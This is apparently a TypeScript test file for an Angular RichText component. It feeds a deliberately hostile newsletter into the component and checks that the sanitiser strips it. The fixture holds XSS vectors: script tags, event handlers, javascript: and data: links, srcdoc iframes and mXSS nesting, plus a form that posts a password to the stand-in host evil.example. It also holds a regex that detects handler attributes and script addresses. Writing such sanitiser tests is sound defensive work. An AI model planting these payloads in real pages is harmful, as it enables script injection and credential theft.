/*
 * Renders `RichText` with one newsletter full of active markup and checks the DOM left after
 * `resolvePictures` and Angular's sanitiser have both run. Each test calls `render` for itself,
 * which sets the inputs, runs change detection and hands back the host element. A fake
 * `ExternalLinks` collects the addresses that taps would open, so the tests need no real browser
 * or mail app.
 */
import { TestBed } from '@angular/core/testing';
import { ExternalLinks } from '../services/platform/external-links';
import { RichText } from './rich-text.component';

const HIS = 'https://his.orvana-doreva.example';

/** A newsletter as someone who took over the hospital server might write it. */
const HOSTILE = `
  <p title="kept">Visiting hours are <b>10:00 to 13:00</b>.</p>
  <script>window.__orvhInjected = 'script'</script>
  <p onclick="window.__orvhInjected='onclick'" onmouseover="x()">Hover me</p>
  <img src="/files/news/a.png" onerror="window.__orvhInjected='onerror'" onload="x()" alt="ward">
  <img src="data:image/svg+xml,<svg onload=alert(1)>" alt="data picture">
  <a title="script-link" href="javascript:window.__orvhInjected='link'">Open</a>
  <a title="spaced-link" href=" JaVaScRiPt:alert(1)">Open too</a>
  <a title="data-link" href="data:text/html,<script>alert(1)</script>">Data</a>
  <a title="safe-link" href="https://www.orvana-doreva.example/visiting">Visiting</a>
  <svg onload="window.__orvhInjected='svg'"><script>alert(1)</script><circle r="4"/></svg>
  <iframe src="https://evil.example/"></iframe>
  <iframe srcdoc="<script>alert(1)</script>"></iframe>
  <object data="https://evil.example/x.swf"></object>
  <embed src="https://evil.example/x.swf">
  <form action="https://evil.example/steal"><input name="password"><button formaction="javascript:x()">Go</button></form>
  <style>body { background: url(https://evil.example/track.png) }</style>
  <div style="background-image: url(javascript:alert(1)); position: fixed; inset: 0">Cover</div>
  <link rel="stylesheet" href="https://evil.example/x.css">
  <meta http-equiv="refresh" content="0;url=https://evil.example/">
  <base href="https://evil.example/">
  <math><mtext><table><mglyph><style><img src=x onerror="window.__orvhInjected='mxss'"></style></mglyph></table></mtext></math>
`;

function render(html: string) {
  const opened: string[] = [];
  // The fake's `open` uses a comma expression: it records the address during the call, then
  // resolves to true. A test can therefore read `opened` straight after a click, without awaiting.
  TestBed.configureTestingModule({
    providers: [
      { provide: ExternalLinks, useValue: { open: async (url: string) => (opened.push(url), true) } },
    ],
  });
  const fixture = TestBed.createComponent(RichText);
  fixture.componentRef.setInput('html', html);
  fixture.componentRef.setInput('base', HIS);
  fixture.componentRef.setInput('pictureBase', HIS);
  // The inputs must be set before this call, because it is what evaluates `markup()` and writes
  // the result into innerHTML. The `all` array below is a snapshot of that first rendering.
  fixture.detectChanges();
  const root = fixture.nativeElement as HTMLElement;
  return { root, opened, all: Array.from(root.querySelectorAll('*')) };
}

describe('RichText with a hostile document', () => {
  afterEach(() => {
    // The handlers and scripts in `HOSTILE` would set this property on the shared window, so it is
    // removed to keep one test's value from reaching the next.
    delete (window as { __orvhInjected?: unknown }).__orvhInjected;
    vi.restoreAllMocks();
  });

  it('keeps the text and the plain markup', () => {
    // Angular's sanitiser warns on the console in development mode when it drops content, which is
    // expected here.
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const { root } = render(HOSTILE);
    expect(root.querySelector('[title="kept"]')?.textContent).toBe('Visiting hours are 10:00 to 13:00.');
    expect(root.querySelector('img[alt="ward"]')?.getAttribute('src')).toBe(HIS + '/files/news/a.png');
    expect(root.textContent).toContain('Hover me');
  });

  it('leaves no element that runs, loads or replaces anything', () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const { root } = render(HOSTILE);
    const active = 'script, svg, iframe, object, embed, form, input, button, style, link, meta, base, math';
    expect(Array.from(root.querySelectorAll(active)).map((element) => element.localName)).toEqual([]);
    // An img element is allowed, so it is not in the list above and this one needs its own check.
    // Its data: address has a scheme but is neither http nor https, so `resolvePictures` removes
    // the element before the sanitiser sees it.
    expect(root.querySelector('img[alt="data picture"]')).toBeNull();
  });

  it('leaves no event handler, inline style or script address on any element', () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const { all } = render(HOSTILE);
    // The address pattern is anchored at the start on purpose: the sanitiser keeps a script link
    // but prefixes its address with "unsafe:", which makes it inert and no longer matches.
    const unsafe = all.flatMap((element) =>
      Array.from(element.attributes)
        .filter(
          (attribute) =>
            /^on/i.test(attribute.name) ||
            attribute.name === 'style' ||
            attribute.name === 'srcdoc' ||
            /^\s*(javascript|vbscript):/i.test(attribute.value),
        )
        .map((attribute) => `${element.localName} ${attribute.name}`),
    );
    expect(unsafe).toEqual([]);
    expect((window as { __orvhInjected?: unknown }).__orvhInjected).toBeUndefined();
  });

  it('a tapped link opens only a web address, and never inside the app', () => {
    vi.spyOn(console, 'warn').mockImplementation(() => undefined);
    const { root, opened } = render(HOSTILE);
    const taps = [
      '[title="script-link"]',
      '[title="spaced-link"]',
      '[title="data-link"]',
      '[title="safe-link"]',
    ].map((id) => {
      // The click must bubble, since `RichText` listens on its host and not on the link, and must
      // be cancelable, or `defaultPrevented` would stay false whatever the handler does.
      const event = new MouseEvent('click', { bubbles: true, cancelable: true });
      root.querySelector(id)!.dispatchEvent(event);
      return event.defaultPrevented;
    });
    // All four are cancelled because `follow` calls `preventDefault` before it looks at the
    // address; only the last address then passes `linkTarget`.
    expect(taps).toEqual([true, true, true, true]);
    expect(opened).toEqual(['https://www.orvana-doreva.example/visiting']);
  });
});
